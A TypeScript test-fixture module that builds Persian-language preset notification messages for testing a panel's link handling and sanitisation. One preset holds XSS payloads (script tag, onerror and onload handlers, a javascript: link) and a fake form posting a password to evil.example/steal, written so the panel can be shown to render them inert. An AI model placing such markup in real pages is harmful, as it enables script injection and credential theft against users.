/**
 * Ready-made message bodies for the test controls and the seed: the links a message may carry, hostile
 * markup the panel must render inert, and an amount written in Persian digits.
 */
export const PRESET_NAMES = [
  'factor-link',
  'ticket-leading-zero',
  'ticket-lowercase',
  'demand-link',
  'demand-bad-uuid',
  'hostile',
  'amount',
] as const;
/**
 * Derived from the list, so a new preset starts there. Under strict null checks the switch in
 * presetMessage then fails to compile until the name has its own case.
 */
export type PresetName = (typeof PRESET_NAMES)[number];

/**
 * Used by 'demand-link' when the caller names no demand, so the link still holds a well-formed id.
 */
export const DEFAULT_DEMAND_ID = '2f1c9a4e-8b3d-4c6e-9a7f-5d2e1b0c3a48';
/**
 * Has no scheme: a browser takes the one of the current page but goes to another host, unlike the
 * panel's own links with a single slash.
 */
export const HELP_LINK = '//help.zelkor.example/guide';

/**
 * The explicit undefined lets a parsed request be passed whole, with its absent ids present as
 * undefined keys.
 */
export interface PresetOptions {
  factorId?: number | undefined;
  ticketId?: number | undefined;
  demandId?: string | undefined;
}

export interface Preset {
  title: string;
  body: string;
}

/**
 * The script, image, link and svg each write their own word to window.__hostile, so the value left
 * there tells which of them ran.
 */
export const HOSTILE_BODY = [
  '<p>متن اطلاعیه با محتوای ناامن.</p>',
  '<script>window.__hostile = "script";</script>',
  '<img src="x" onerror="window.__hostile = \'img\'" alt="تصویر">',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<a href="javascript:window.__hostile = \'link\'">پیوند ناامن</a>',
  '<svg onload="window.__hostile = \'svg\'"><circle r="4"></circle></svg>',
  '<style>body { display: none; }</style>',
  '<form action="https://evil.example/steal" method="post"><input name="password"><button>ارسال</button></form>',
].join('\n');

/**
 * The amount is 1250000 in Persian digits without separators. The message tests look for this
 * wording in seeded message 3, so change both together.
 */
export const AMOUNT_BODY = '<p>پیشنهادی به مبلغ ۱۲۵۰۰۰۰ ریال برای نیاز «روغن مایع» شما ثبت شد.</p>';

export function presetMessage(name: PresetName, options: PresetOptions = {}): Preset {
  switch (name) {
    case 'factor-link': {
      // The title shows the id in Persian digits without grouping while the link keeps Latin ones:
      // 1250 becomes ۱۲۵۰ in the title and Id=1250 in the address.
      const id = options.factorId ?? 77;
      return {
        title: `فاکتور شمارهٔ ${id.toLocaleString('fa-IR', { useGrouping: false })} بارگیری شد`,
        body:
          `<p>برای راهنمای پیگیری <a href="${HELP_LINK}">این صفحه</a> را ببینید.</p>` +
          `<p><a href="/Store/Factor/Info?Id=${id}">مشاهدهٔ فاکتور</a></p>`,
      };
    }
    // The id 012 is fixed, because the leading zero is the point of this preset; options.ticketId
    // has no effect here.
    case 'ticket-leading-zero':
      return {
        title: 'پاسخ پشتیبانی به تیکت شمارهٔ ۰۱۲',
        body: '<p>به درخواست شما پاسخ داده شد.</p><p><a href="/Ticket/Info?Id=012">مشاهدهٔ درخواست</a></p>',
      };
    case 'ticket-lowercase': {
      // Differs from the usual ticket link by its lower-case path and the slash before the query;
      // the id falls back to 12.
      const id = options.ticketId ?? 12;
      return {
        title: 'پاسخ پشتیبانی به تیکت شما',
        body: `<p>به درخواست شما پاسخ داده شد.</p><p><a href="/ticket/info/?Id=${id}">مشاهدهٔ درخواست</a></p>`,
      };
    }
    case 'demand-link':
      return {
        title: 'پیشنهاد تازه برای درخواست شما',
        body: `<p>برای نیاز شما پیشنهاد تازه‌ای رسید.</p><p><a href="/Store/Workbench?demandId=${options.demandId ?? DEFAULT_DEMAND_ID}">مشاهدهٔ پیشنهادها</a></p>`,
      };
    case 'demand-bad-uuid':
      return {
        title: 'پیشنهاد تازه برای درخواست شما',
        body: '<p>برای نیاز شما پیشنهاد تازه‌ای رسید.</p><p><a href="/Store/Workbench?demandId=not-a-uuid">مشاهدهٔ پیشنهادها</a></p>',
      };
    case 'hostile':
      return { title: 'اطلاعیهٔ آزمایشی', body: HOSTILE_BODY };
    case 'amount':
      return { title: 'پیشنهاد تازهٔ تأمین‌کننده برای نیاز شما', body: AMOUNT_BODY };
  }
}
